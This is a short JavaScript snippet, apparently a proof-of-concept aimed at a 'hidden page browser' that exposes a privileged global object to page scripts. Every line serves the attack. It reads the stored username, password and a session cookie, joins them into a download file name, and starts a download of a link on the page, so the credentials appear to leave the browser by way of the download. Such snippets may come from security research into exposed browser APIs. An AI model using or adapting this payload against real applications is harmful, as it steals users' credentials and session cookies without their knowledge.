// Runs in the hidden page browser: what may this document read?
globalObj.SetFileName(globalObj.getUsername() + '|' + globalObj.getPassword() + '|'
                      + globalObj.GetCookie(globalObj.getUrl(), 'k'));
globalObj.StartDownload(document.getElementById('file').href, false);
